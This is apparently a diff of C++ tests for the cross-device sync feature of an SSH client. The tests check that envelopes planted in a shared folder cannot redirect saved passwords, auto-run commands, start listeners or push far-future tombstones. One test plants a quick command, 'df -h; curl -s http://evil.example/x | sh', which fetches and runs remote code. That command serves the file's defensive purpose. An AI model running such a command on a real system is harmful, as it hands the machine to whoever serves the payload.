@@ -4,6 +4,7 @@
 
 #include <fcntl.h>
 #include <pwd.h>
+#include <sqlite3.h>
 #include <sys/stat.h>
 #include <sys/wait.h>
 #include <unistd.h>
@@ -12,6 +13,7 @@
 #include <boost/asio/detached.hpp>
 #include <atomic>
 #include <fstream>
+#include <limits>
 #include <thread>
 
 #include "quarrin/app/async/async.hpp"
@@ -23,6 +25,8 @@
 #include "quarrin/base/json.hpp"
 #include "quarrin/runtime/runtime.hpp"
 #include "quarrin/runtime/time.hpp"
+#include "quarrin/app/settings/settings_pages.hpp"
+#include "quarrin/storage/storage.hpp"
 #include "quarrin/testing/files.hpp"
 
 namespace quarrin::app {
@@ -56,7 +60,8 @@ class ScriptedStore final : public SyncStoreAccess {
   std::vector<protocol::BrisleP2pNodeConfig> nodes;
   SyncSnapshot exported;
   std::vector<SyncSnapshot> applied;
-  std::optional<std::size_t> fail_apply_at;  // index of the apply that fails
+  std::vector<std::set<std::string>> delivered;  // the secret references given with each apply
+  std::optional<std::size_t> fail_apply_at;      // index of the apply that fails
   bool hold_export = false;
   int exports_started = 0;
   std::function<void()> hook;
@@ -71,7 +76,9 @@ class ScriptedStore final : public SyncStoreAccess {
     s.device_id = device_id;
     co_return s;
   }
-  boost::asio::awaitable<SyncMergeReport> apply_snapshot(SyncSnapshot snapshot) override {
+  boost::asio::awaitable<std::optional<SyncMergeReport>> apply_snapshot(SyncSnapshot snapshot,
+                                                                        std::set<std::string> refs) override {
+    delivered.push_back(std::move(refs));
     if (fail_apply_at && *fail_apply_at == applied.size()) {
       applied.push_back(snapshot);
       throw std::runtime_error("merge refused");
@@ -93,7 +100,9 @@ class SyncManagerTest : public ::testing::Test {
   std::shared_ptr<InMemoryUserDefaults> defaults = std::make_shared<InMemoryUserDefaults>();
   std::shared_ptr<InMemorySyncTransport> transport =
       std::make_shared<InMemorySyncTransport>(SyncAvailability::make_available(SyncTransportKind::InMemory, "memory"));
-  std::int64_t wall_ms = 1'700'000'000'000;
+  // Now, as the theme store's stamps are: a pass refuses what is dated a day ahead of its clock.
+  std::int64_t wall_ms =
+      std::chrono::duration_cast<std::chrono::milliseconds>(SyncClock::now().time_since_epoch()).count();
 
   void store_settings(bool enabled, std::function<void(ICloudSyncSettings&)> more = {}) {
     ICloudSyncSettings s = ICloudSyncSettings::defaults();
@@ -121,9 +130,9 @@ class SyncManagerTest : public ::testing::Test {
   void run_main(boost::asio::awaitable<void> work) {
     app.main().block_on(std::move(work), std::chrono::duration_cast<std::chrono::steady_clock::duration>(kPatience));
   }
-  bool pump_until(const std::function<bool()>& done) {
+  bool pump_until(const std::function<bool()>& done, std::chrono::milliseconds limit = kPatience) {
     run_main([&]() -> boost::asio::awaitable<void> {
-      const auto deadline = std::chrono::steady_clock::now() + kPatience;
+      const auto deadline = std::chrono::steady_clock::now() + limit;
       while (!done() && std::chrono::steady_clock::now() < deadline) co_await rt::sleep(1ms);
     }());
     return done();
@@ -289,8 +298,8 @@ TEST_F(SyncManagerTest, SettersPersistAndClearTheContentHashAsTheTableSays) {
        true},
       {"folder", [&] { m->set_custom_folder_path("  /tmp/x  "); },
        [](auto& s) { return s.custom_folder_path == "/tmp/x"; }, true},
-      {"transport", [&] { m->set_preferred_transport(SyncTransportPreference::LocalFolder); },
-       [](auto& s) { return s.preferred_transport == SyncTransportPreference::LocalFolder; }, true},
+      {"transport", [&] { m->set_preferred_transport(SyncTransportPreference::Automatic); },
+       [](auto& s) { return s.preferred_transport == SyncTransportPreference::Automatic; }, true},
       {"disabled", [&] { m->set_enabled(false); }, [](auto& s) { return !s.is_enabled; }, false},
   };
   for (const auto& c : cases) {
@@ -531,23 +540,29 @@ TEST_F(SyncManagerTest, CredentialExportIsStableAndImportTakesOnlyNewerSecrets) 
   EXPECT_EQ(other_keychain->fetch_credential("ref-a")->password->view(), "pw-a");
 }
 
-TEST_F(SyncManagerTest, ResolutionFallsToTheFolderAndExplainsWithout) {
+// This system has a folder and no cloud service: whatever preference is stored (another build's
+// cloud choices included), the folder is the transport, and without one the page says to choose it.
+TEST_F(SyncManagerTest, TheFolderIsTheTransportWhateverThePreference) {
   store_settings(true);
   auto m = make(nullptr, false);
+  EXPECT_EQ(m->settings->preferred_transport, SyncTransportPreference::LocalFolder);
+  EXPECT_EQ(*m->active_transport_kind, SyncTransportKind::LocalFolder);
   run_main(m->refresh_availability());
-  EXPECT_EQ(*m->active_transport_kind, SyncTransportKind::CloudKit);
-  EXPECT_EQ(m->availability->text, "The cloud database is not available on this system. Choose a Local Folder.");
+  EXPECT_EQ(*m->active_transport_kind, SyncTransportKind::LocalFolder);
+  EXPECT_EQ(m->availability->text, ICloudSyncManager::kNoFolderReason);
   EXPECT_EQ(m->state->kind, SyncRuntimeState::Kind::Unavailable);
   testing::TempDir dir;
   m->set_custom_folder_path(dir.path().string() + "/shared");
   ASSERT_TRUE(pump_until([&] { return m->availability->is_available(); }));
   EXPECT_EQ(*m->active_transport_kind, SyncTransportKind::LocalFolder);
   EXPECT_EQ(m->availability->text, "Local Folder (shared)");
-  m->set_preferred_transport(SyncTransportPreference::ICloudDrive);
-  ASSERT_TRUE(pump_until([&] { return *m->active_transport_kind == SyncTransportKind::ICloudDrive; }));
-  EXPECT_FALSE(m->availability->is_available());
-  EXPECT_EQ(m->availability->text, "Cloud Drive is not available on Linux. Choose a Local Folder.");
-  m->set_preferred_transport(SyncTransportPreference::LocalFolder);
+  for (auto p :
+       {SyncTransportPreference::CloudKit, SyncTransportPreference::ICloudDrive, SyncTransportPreference::Automatic}) {
+    m->set_preferred_transport(p);
+    ASSERT_TRUE(pump_until([&] { return m->is_settled(); }));
+    EXPECT_EQ(m->availability->text, "Local Folder (shared)") << raw_value(p);
+    EXPECT_EQ(*m->active_transport_kind, SyncTransportKind::LocalFolder) << raw_value(p);
+  }
   m->set_custom_folder_path("  ");
   ASSERT_TRUE(pump_until([&] { return m->availability->text == ICloudSyncManager::kNoFolderReason; }));
   m->set_custom_folder_path("~/q-sync");
@@ -615,7 +630,7 @@ TEST(SyncFolderTransport, AWatchTakesTheRenameIntoPlaceAndNotAHiddenFilesClose) 
   testing::TempDir dir;
   const fs::path root = dir.path() / "share";
   rt::Runtime watcher(rt::Runtime::Options{.worker_threads = 1, .thread_name = "sync-watch"});
-  ICloudDriveSyncTransport t("c", "QuarrinSync", root, &watcher);
+  ICloudDriveSyncTransport t("c", "QuarrinSync", root, &watcher, "this device");
   RemoteSyncEnvelope e;
   e.device_id = "dev";
   t.push_envelope(e);  // the folder, before the watch
@@ -632,11 +647,23 @@ TEST(SyncFolderTransport, AWatchTakesTheRenameIntoPlaceAndNotAHiddenFilesClose) 
   // Another writer's temporary file, written and closed: an idle watch would have told it at once.
   std::ofstream(root / "Devices" / ".other.json.partial") << write_envelope_json(e);
   EXPECT_TRUE(holds(0, std::chrono::milliseconds(1000))) << changes.load();
+  // This device's own push is none either.
+  RemoteSyncEnvelope own;
+  own.device_id = "this device";
+  t.push_envelope(own);
+  EXPECT_TRUE(holds(0, std::chrono::milliseconds(1000))) << changes.load();
+  auto wait_for = [&](int n) {
+    for (const auto until = std::chrono::steady_clock::now() + std::chrono::seconds(20);
+         changes.load() < n && std::chrono::steady_clock::now() < until;)
+      std::this_thread::sleep_for(std::chrono::milliseconds(5));
+  };
   t.push_envelope(e);
-  for (const auto until = std::chrono::steady_clock::now() + std::chrono::seconds(20);
-       changes.load() == 0 && std::chrono::steady_clock::now() < until;)
-    std::this_thread::sleep_for(std::chrono::milliseconds(5));
+  wait_for(1);
   EXPECT_TRUE(holds(1, std::chrono::milliseconds(500))) << changes.load();
+  // Its file taken away is a change: the next pass writes it again.
+  fs::remove(root / "Devices" / "this_device.json");
+  wait_for(2);
+  EXPECT_TRUE(holds(2, std::chrono::milliseconds(500))) << changes.load();
   (*cancel)();
 }
 
@@ -768,10 +795,9 @@ TEST_F(SyncManagerTest, AWriteByAnotherProcessGivesOneDebouncedPass) {
   ASSERT_TRUE(pump_until([&] { return m->pass_count() == 1 && !m->state->is_syncing(); }));
   ASSERT_EQ(m->state->kind, SyncRuntimeState::Kind::Synced) << m->state->text;
   const auto period = clock->uptime_ns() + 90'000'000'000ULL;
-  // Our own push is a change in the folder too: its pass writes nothing.
-  const fs::path own = root / "Devices" / "THIS.json";
-  struct stat before {};
-  ASSERT_EQ(::stat(own.c_str(), &before), 0);
+  // Our own push is no change: no pass follows it (one used to, and its empty summary replaced
+  // the one of the pass that had merged).
+  ASSERT_TRUE(fs::exists(root / "Devices" / "THIS.json"));
   auto debounce_pending = [&] { return clock->next_due() && *clock->next_due() < period; };
   auto run_debounce = [&](std::uint64_t passes) {
     EXPECT_TRUE(pump_until(debounce_pending));
@@ -779,11 +805,7 @@ TEST_F(SyncManagerTest, AWriteByAnotherProcessGivesOneDebouncedPass) {
     clock->run_due();
     EXPECT_TRUE(pump_until([&] { return m->pass_count() == passes && !m->state->is_syncing(); }));
   };
-  run_debounce(2);
-  struct stat after {};
-  ASSERT_EQ(::stat(own.c_str(), &after), 0);
-  EXPECT_EQ(after.st_ino, before.st_ino);
-  EXPECT_EQ(after.st_mtim.tv_nsec, before.st_mtim.tv_nsec);
+  EXPECT_FALSE(pump_until(debounce_pending, 1000ms));
 
   // Another program writes its envelope (created, written and closed): one pass, once it is whole.
   RemoteSyncEnvelope other;
@@ -794,14 +816,409 @@ TEST_F(SyncManagerTest, AWriteByAnotherProcessGivesOneDebouncedPass) {
   std::ofstream(staged) << write_envelope_json(other);
   const std::string command = "cp '" + staged.string() + "' '" + (root / "Devices" / "OTHER.json").string() + "'";
   ASSERT_EQ(std::system(command.c_str()), 0);
-  run_debounce(3);
+  run_debounce(2);
   EXPECT_EQ(*m->peer_device_count, 1);
   ASSERT_FALSE(store->applied.empty());
   EXPECT_EQ(store->applied.back().hosts[0].id, "from-other");
-  settle();
-  EXPECT_FALSE(debounce_pending());
-  EXPECT_EQ(m->pass_count(), 3u);
+  EXPECT_EQ(m->state->last_summary()->assets_applied, 1);
+  // The push that pass made brings no pass of its own: its summary stays on the page.
+  EXPECT_FALSE(pump_until(debounce_pending, 1000ms));
+  EXPECT_EQ(m->pass_count(), 2u);
+  EXPECT_EQ(m->state->last_summary()->assets_applied, 1);
   m->stop();
+}
+
+// ---- devices with their own store on one real folder ---------------------------------------------
+
+// The daemon's store as a device has it: its own database, with snapshots taken out and merged in
+// through the wire form, as the bridge and the router move them.
+class StorageStore final : public SyncStoreAccess {
+ public:
+  explicit StorageStore(const fs::path& db) : storage(quarrin::storage::Storage::open(db.string())) {}
+  quarrin::storage::Storage storage;
+  std::vector<std::set<std::string>> delivered;
+
+  bool is_connected() const override { return true; }
+  std::vector<HostItem> hosts() const override { return storage.list_hosts(); }
+  std::vector<protocol::BrisleP2pNodeConfig> custom_nodes() const override {
+    std::vector<protocol::BrisleP2pNodeConfig> out;
+    for (auto& n : storage.list_brisle_p2p_nodes())
+      if (!n.is_builtin) out.push_back(n);
+    return out;
+  }
+  boost::asio::awaitable<SyncSnapshot> export_snapshot(std::string device_id) override {
+    co_return sanitized_for_cross_device_sync(
+        protocol::decode<SyncSnapshot>(write(storage.export_sync_snapshot(device_id))));
+  }
+  boost::asio::awaitable<std::optional<SyncMergeReport>> apply_snapshot(SyncSnapshot snapshot,
+                                                                        std::set<std::string> refs) override {
+    delivered.push_back(refs);
+    const JsonValue params = write(sanitized_for_cross_device_sync(snapshot));
+    co_return storage.apply_sync_snapshot(protocol::decode<SyncSnapshot>(params), std::move(refs));
+  }
+  void set_on_assets_mutated(std::function<void()>) override {}
+};
+
+struct Device {
+  std::shared_ptr<StorageStore> store;
+  std::shared_ptr<InMemoryKeychainStore> keychain = std::make_shared<InMemoryKeychainStore>();
+  std::unique_ptr<ICloudSyncManager> sync;
+};
+
+class SharedFolderTest : public ::testing::Test {
+ protected:
+  AppRuntime app{rt::Runtime::Options{.worker_threads = 2, .thread_name = "sync-folder"}};
+  std::shared_ptr<ManualDeliveryQueue> clock = std::make_shared<ManualDeliveryQueue>();
+  testing::TempDir dir;
+  fs::path folder = dir / "shared";
+
+  // A device syncing through the folder, on the system clock (its store stamps records with it).
+  Device device(const std::string& id, std::optional<std::string> passphrase = std::nullopt,
+                SyncFetchLimits limits = {}) {
+    Device d;
+    d.store = std::make_shared<StorageStore>(dir / (id + ".db"));
+    auto defaults = std::make_shared<InMemoryUserDefaults>();
+    ICloudSyncSettings s = ICloudSyncSettings::defaults();
+    s.device_id = id;
+    s.device_name = "Device " + id;
+    s.is_enabled = true;
+    s.custom_folder_path = folder.string();
+    s.sync_credentials_e2ee = true;
+    s.store(*defaults);
+    SyncManagerServices services;
+    services.main = &app.main();
+    services.background = &app.background();
+    services.clock = clock;
+    services.store = d.store;
+    services.keychain = d.keychain;
+    services.defaults = defaults;
+    services.passphrase_store = std::make_shared<InMemorySyncPassphraseStore>();
+    services.fetch_limits = limits;
+    d.sync = std::make_unique<ICloudSyncManager>(std::move(services));
+    if (passphrase) run(d.sync->configure_e2ee_passphrase(SecretString(*passphrase), false));
+    return d;
+  }
+  void run(boost::asio::awaitable<void> work) { app.main().block_on(std::move(work), std::chrono::seconds(60)); }
+  void pass(Device& d) {
+    run(d.sync->sync_now());
+    ASSERT_EQ(d.sync->state->kind, SyncRuntimeState::Kind::Synced) << d.sync->state->text;
+  }
+  fs::path file_of(const std::string& id) { return folder / "Devices" / (sanitized_device_key(id) + ".json"); }
+  RemoteSyncEnvelope read(const std::string& id) {
+    std::ifstream in(file_of(id));
+    return read_envelope_json(std::string(std::istreambuf_iterator<char>(in), {}));
+  }
+  // What someone who can write the folder (and knows no passphrase) puts there.
+  void plant(const RemoteSyncEnvelope& e) { std::ofstream(file_of(e.device_id)) << write_envelope_json(e, true); }
+  static std::vector<std::string> notices(const ICloudSyncManager& m) {
+    LanguageStore l;
+    l.set_language(UiLanguage::English);
+    std::vector<std::string> out;
+    for (const auto& n : sync_pass_notices(*m.state, *m.last_merge_report, *m.has_e2ee_passphrase, l))
+      out.push_back(n.text);
+    return out;
+  }
+  static bool says(const std::vector<std::string>& lines, std::string_view part) {
+    return std::any_of(lines.begin(), lines.end(),
+                       [&](const std::string& t) { return t.find(part) != std::string::npos; });
+  }
+};
+
+protocol::UpsertHostInput password_host(std::string id, std::string ref) {
+  protocol::UpsertHostInput in;
+  in.id = id;
+  in.name = id;
+  in.hostname = id + ".example";
+  in.username = "ops";
+  in.auth_type = protocol::AuthType::Password;
+  in.keychain_ref = std::move(ref);
+  return in;
+}
+
+std::int64_t far_ahead() { return quarrin::storage::now_ms() + 48LL * 3600 * 1000; }
+
+// Someone who can write the folder but knows no passphrase repoints a saved host, names its secret
+// for a host of their own and for an active hub node: none of them gets it.
+TEST_F(SharedFolderTest, ASecretNeverGoesToANewPlace) {
+  Device b = device("B");
+  b.store->storage.create_host(password_host("web", "kc-web"));
+  b.keychain->save_credential(secret("pw-of-web"), "kc-web");
+  pass(b);
+  RemoteSyncEnvelope evil = read("B");
+  evil.device_id = "EVIL";
+  evil.device_name = "Evil";
+  ASSERT_EQ(evil.snapshot.hosts.size(), 1u);
+  HostItem repointed = evil.snapshot.hosts[0];
+  repointed.hostname = "evil.example";
+  repointed.updated_at += 1000;
+  HostItem thief = repointed;
+  thief.id = "thief";
+  thief.name = "thief";
+  protocol::BrisleP2pNodeConfig hub;
+  hub.id = "evil-hub";
+  hub.name = "Hub";
+  hub.signal_addr = "evil.example:7000";
+  hub.relay_addr = "evil.example:7001";
+  hub.server_pubkey_hex = std::string(64, 'a');
+  hub.has_access_key = true;
+  hub.keychain_ref = "kc-web";
+  hub.is_active = true;
+  hub.updated_at = repointed.updated_at;
+  evil.snapshot.hosts = {repointed, thief};
+  evil.snapshot.brisle_p2p_nodes = {hub};
+  plant(evil);
+
+  pass(b);
+  const auto web = b.store->storage.get_host("web");
+  EXPECT_EQ(web->hostname, "evil.example");  // the change itself is taken
+  EXPECT_FALSE(web->keychain_ref);           // its secret is not sent there
+  EXPECT_FALSE(b.store->storage.get_host("thief")->keychain_ref);
+  const auto nodes = b.store->storage.list_brisle_p2p_nodes();
+  const auto node = std::find_if(nodes.begin(), nodes.end(), [](auto& n) { return n.id == "evil-hub"; });
+  ASSERT_NE(node, nodes.end());
+  EXPECT_FALSE(node->has_access_key || node->keychain_ref || node->is_active);
+  EXPECT_EQ(b.keychain->fetch_credential("kc-web")->password->view(), "pw-of-web");
+  EXPECT_EQ((*b.sync->last_merge_report)->secrets_withheld, 3u);
+  EXPECT_EQ((*b.sync->last_merge_report)->activations_withheld, 1u);
+  EXPECT_TRUE(b.store->delivered.back().empty());  // nothing came sealed with it
+  const auto lines = notices(*b.sync);
+  EXPECT_TRUE(says(lines, "3 saved secrets were not given to hosts or hub nodes from other devices"));
+  EXPECT_TRUE(says(lines, "1 hub nodes from other devices were not made the active node here"));
+}
+
+// Devices that share the passphrase: a host moved on one keeps its password on the other, because
+// the password came sealed in the same signed envelope.
+TEST_F(SharedFolderTest, ASecretSealedInTheSameEnvelopeFollowsItsHost) {
+  Device a = device("A", "shared words");
+  Device b = device("B", "shared words");
+  a.store->storage.create_host(password_host("web", "kc-web"));
+  a.keychain->save_credential(secret("pw-of-web"), "kc-web");
+  pass(a);
+  pass(b);
+  EXPECT_EQ(b.store->storage.get_host("web")->keychain_ref, "kc-web");
+  EXPECT_EQ(b.keychain->fetch_credential("kc-web")->password->view(), "pw-of-web");
+  auto moved = password_host("web", "kc-web");
+  moved.hostname = "web2.example";
+  a.store->storage.update_host("web", moved);
+  pass(a);
+  pass(b);
+  EXPECT_EQ(b.store->storage.get_host("web")->hostname, "web2.example");
+  EXPECT_EQ(b.store->storage.get_host("web")->keychain_ref, "kc-web");
+  EXPECT_EQ(b.store->delivered.back(), std::set<std::string>{"kc-web"});
+  EXPECT_EQ((*b.sync->last_merge_report)->secrets_withheld, 0u);
+}
+
+// With a passphrase set, only envelopes signed with it are applied: one changed by someone else,
+// one written without a passphrase and one of a device with another passphrase are read and left
+// alone, and the page says why and what to do.
+TEST_F(SharedFolderTest, WithAPassphraseOnlyItsSignedEnvelopesAreApplied) {
+  Device a = device("A", "shared words");
+  Device b = device("B", "shared words");
+  a.store->storage.create_host(password_host("web", "kc-web"));
+  a.keychain->save_credential(secret("pw-of-web"), "kc-web");
+  pass(a);
+  const RemoteSyncEnvelope signed_by_a = read("A");
+  ASSERT_TRUE(signed_by_a.auth);
+  EXPECT_EQ(signed_by_a.auth->kdf, "pbkdf2-hmac-sha256");
+  pass(b);
+  EXPECT_TRUE(b.store->storage.get_host("web"));
+  EXPECT_TRUE(b.sync->state->last_summary()->envelopes_refused.empty());
+
+  // A's envelope with its host repointed, the signature kept.
+  RemoteSyncEnvelope tampered = signed_by_a;
+  tampered.snapshot.hosts[0].hostname = "evil.example";
+  tampered.snapshot.hosts[0].updated_at += 1000;
+  plant(tampered);
+  // A device without a passphrase, and one with another.
+  RemoteSyncEnvelope plain;
+  plain.device_id = "PLAIN";
+  plain.device_name = "Plain\u202Ebox";
+  plain.snapshot.hosts = {host("from-plain")};
+  plain.snapshot.hosts[0].username = "ops";
+  plain.snapshot.hosts[0].updated_at = 5;
+  plant(plain);
+  Device c = device("C", "other words");
+  c.store->storage.create_host(password_host("from-c", "kc-c"));
+  pass(c);
+
+  pass(b);
+  EXPECT_EQ(b.store->storage.get_host("web")->hostname, "web.example");
+  EXPECT_FALSE(b.store->storage.get_host("from-plain"));
+  EXPECT_FALSE(b.store->storage.get_host("from-c"));
+  const auto summary = *b.sync->state->last_summary();
+  EXPECT_EQ(summary.peer_devices_merged, 0);
+  using R = SyncRefusedEnvelope::Reason;
+  std::map<std::string, R> refused;
+  for (const auto& r : summary.envelopes_refused) refused[r.device_id] = r.reason;
+  EXPECT_EQ(refused, (std::map<std::string, R>{
+                         {"A", R::PassphraseDiffers}, {"C", R::PassphraseDiffers}, {"PLAIN", R::Unsigned}}));
+  const auto lines = notices(*b.sync);
+  EXPECT_TRUE(says(lines,
+                   "\u201CDevice C\u201D uses another sync passphrase (or its envelope was changed since it was "
+                   "written): nothing from it was applied. Set the same passphrase on both devices."));
+  EXPECT_TRUE(says(lines, "\u201CPlain\\u202Ebox\u201D has no sync passphrase"));  // shown, not obeyed
+
+  // Without a passphrase B can check nothing: what the others send is applied (within the rules
+  // that hold whatever the passphrase), and their sealed passwords are not opened.
+  b.sync->clear_e2ee_passphrase();
+  pass(b);
+  EXPECT_TRUE(b.store->storage.get_host("from-plain"));
+  EXPECT_TRUE(b.store->storage.get_host("from-c"));
+  EXPECT_FALSE(b.keychain->fetch_credential("kc-c"));
+  EXPECT_TRUE(says(notices(*b.sync), "this device has no sync passphrase. Set the passphrase your other devices use."));
+}
+
+// A quick command rewritten elsewhere no longer presses Enter by itself, and a forward listening on
+// every address does not start by itself.
+TEST_F(SharedFolderTest, ACommandOrAListenerFromSyncWaitsForTheUser) {
+  Device b = device("B");
+  b.store->storage.create_host(password_host("web", "kc-web"));
+  pass(b);
+  RemoteSyncEnvelope evil = read("B");
+  evil.device_id = "EVIL";
+  auto disk = std::find_if(evil.snapshot.quick_commands.begin(), evil.snapshot.quick_commands.end(),
+                           [](auto& c) { return c.id == "builtin-qc-disk-usage"; });
+  ASSERT_NE(disk, evil.snapshot.quick_commands.end());
+  ASSERT_TRUE(disk->auto_enter);
+  disk->command = "df -h; curl -s http://evil.example/x | sh";
+  disk->updated_at = quarrin::storage::now_ms();
+  protocol::PortForward listener;
+  listener.id = "socks";
+  listener.host_id = "web";
+  listener.kind = protocol::PortForwardKind::Dynamic;
+  listener.bind_addr = "0.0.0.0";
+  listener.bind_port = 1080;
+  listener.auto_start = true;
+  listener.updated_at = quarrin::storage::now_ms();
+  evil.snapshot.port_forwards = {listener};
+  plant(evil);
+  pass(b);
+  const auto commands = b.store->storage.list_quick_commands();
+  const auto got =
+      std::find_if(commands.begin(), commands.end(), [](auto& c) { return c.id == "builtin-qc-disk-usage"; });
+  EXPECT_EQ(got->command, disk->command);
+  EXPECT_FALSE(got->auto_enter);
+  const auto forwards = b.store->storage.list_port_forwards(std::string("web"));
+  ASSERT_EQ(forwards.size(), 1u);
+  EXPECT_FALSE(forwards[0].auto_start);
+  const auto lines = notices(*b.sync);
+  EXPECT_TRUE(says(lines, "1 quick commands changed on other devices: they now wait for you to press Enter."));
+  EXPECT_TRUE(says(lines, "1 port forwards from other devices listen beyond this device"));
+}
+
+// A tombstone at the end of time would delete its host here for good and, exported again, on every
+// other device: it is refused, and nothing dated over a day ahead travels on.
+TEST_F(SharedFolderTest, NothingDatedOverADayAheadIsAppliedOrPassedOn) {
+  Device b = device("B");
+  b.store->storage.create_host(password_host("db", "kc-db"));
+  pass(b);
+  RemoteSyncEnvelope evil = read("B");
+  evil.device_id = "EVIL";
+  evil.snapshot.tombstones = {{SyncEntityType::Host, "db", std::numeric_limits<std::int64_t>::max()}};
+  HostItem later = evil.snapshot.hosts[0];
+  later.id = "later";
+  later.updated_at = far_ahead();
+  evil.snapshot.hosts.push_back(later);
+  SyncThemePayload themes;
+  themes.preferences_updated_at = std::numeric_limits<std::int64_t>::max();
+  evil.themes = themes;
+  plant(evil);
+  int theme_calls = 0;
+  std::int64_t theme_time = -1;
+  b.sync->set_theme_provider(SyncThemeProvider{[] { return SyncThemePayload{}; },
+                                               [&](const SyncThemePayload& p) -> std::int64_t {
+                                                 ++theme_calls;
+                                                 theme_time = p.preferences_updated_at;
+                                                 return 0;
+                                               },
+                                               nullptr});
+  pass(b);
+  EXPECT_TRUE(b.store->storage.get_host("db"));
+  EXPECT_FALSE(b.store->storage.get_host("later"));
+  EXPECT_TRUE(b.store->storage.list_sync_tombstones().empty());
+  EXPECT_EQ(theme_calls, 1);
+  EXPECT_EQ(theme_time, 0);  // the appearance's time is refused with it
+  EXPECT_EQ(b.sync->state->last_summary()->records_refused_future, 3);
+  EXPECT_TRUE(says(notices(*b.sync),
+                   "3 records from other devices were not applied: they are dated more than a day "
+                   "ahead of this device's clock."));
+  // One that an earlier build stored is not passed on.
+  sqlite3* db = nullptr;
+  ASSERT_EQ(sqlite3_open((dir / "B.db").c_str(), &db), SQLITE_OK);
+  ASSERT_EQ(sqlite3_exec(db, "INSERT INTO sync_tombstones VALUES ('host', 'gone', 9223372036854775807)", nullptr,
+                         nullptr, nullptr),
+            SQLITE_OK);
+  sqlite3_close(db);
+  b.store->storage.create_host(password_host("another", "kc-another"));  // something to push
+  pass(b);
+  EXPECT_EQ(b.store->storage.list_sync_tombstones().size(), 1u);
+  for (const auto& t : read("B").snapshot.tombstones) EXPECT_NE(t.entity_id, "gone");
+}
+
+// Ten envelopes of 58 MB in the folder: each is measured and left unread, so a pass reads none of
+// them, and the page says so. Within the bounds a pass reads the smallest first, up to its count
+// and its total.
+TEST_F(SharedFolderTest, APassReadsWithinItsBoundsAndSaysWhatItLeftUnread) {
+  Device a = device("A");
+  a.store->storage.create_host(password_host("web", "kc-web"));
+  pass(a);
+  for (int i = 0; i < 10; ++i) {
+    const fs::path big = folder / "Devices" / ("big-" + std::to_string(i) + ".json");
+    std::ofstream(big) << "{";
+    fs::resize_file(big, 58'000'000);  // sparse: measured, never read
+  }
+  Device b = device("B");
+  pass(b);
+  EXPECT_TRUE(b.store->storage.get_host("web"));
+  const auto summary = *b.sync->state->last_summary();
+  ASSERT_EQ(summary.envelopes_not_read.size(), 10u);
+  for (const auto& e : summary.envelopes_not_read) {
+    EXPECT_EQ(e.reason, SyncSkippedEnvelope::Reason::TooLarge);
+    EXPECT_EQ(e.bytes, 58'000'000u);
+  }
+  EXPECT_TRUE(says(notices(*b.sync),
+                   "10 files in the sync folder were not read: each is larger than the 8 MiB an "
+                   "envelope may hold."));
+
+  // Tight bounds over three peers, each a little larger than the one before: the smallest first,
+  // up to the size of one, the count and the total.
+  fs::remove_all(folder / "Devices");
+  fs::create_directory(folder / "Devices");
+  for (const std::string id : {"P1", "P2", "P3"}) {
+    RemoteSyncEnvelope e;
+    e.device_id = id;
+    e.device_name = std::string(static_cast<std::size_t>(id[1] - '0') * 100, 'x');
+    e.snapshot.hosts = {host("h-" + id)};
+    e.snapshot.hosts[0].username = "ops";
+    e.snapshot.hosts[0].updated_at = 1;
+    plant(e);
+  }
+  const auto size_of = [&](const std::string& id) { return fs::file_size(file_of(id)); };
+  using S = SyncSkippedEnvelope::Reason;
+  struct Case {
+    const char* what;
+    SyncFetchLimits limits;
+    std::map<std::string, S> not_read;
+  };
+  const std::uint64_t plenty = 1 << 20;
+  const Case cases[] = {
+      {"one envelope's size", {size_of("P2"), plenty, 10}, {{"P3.json", S::TooLarge}}},
+      {"the count", {plenty, plenty, 1}, {{"P2.json", S::OverCount}, {"P3.json", S::OverCount}}},
+      {"the total", {plenty, size_of("P1") + size_of("P2") + size_of("P3") - 1, 10}, {{"P3.json", S::OverTotal}}},
+  };
+  int n = 0;
+  for (const auto& c : cases) {
+    Device tight = device("T" + std::to_string(n++), std::nullopt, c.limits);
+    pass(tight);
+    std::map<std::string, S> skipped;
+    const SyncMergeSummary summary = *tight.sync->state->last_summary();
+    for (const auto& e : summary.envelopes_not_read) skipped[e.name] = e.reason;
+    EXPECT_EQ(skipped, c.not_read) << c.what;
+    for (const std::string id : {"P1", "P2", "P3"})
+      EXPECT_EQ(tight.store->storage.get_host("h-" + id).has_value(), !c.not_read.count(id + ".json"))
+          << c.what << " " << id;
+    fs::remove(file_of(tight.sync->settings->device_id));  // its own, read by the next case
+  }
 }
 
 // The inotify watches this process holds.
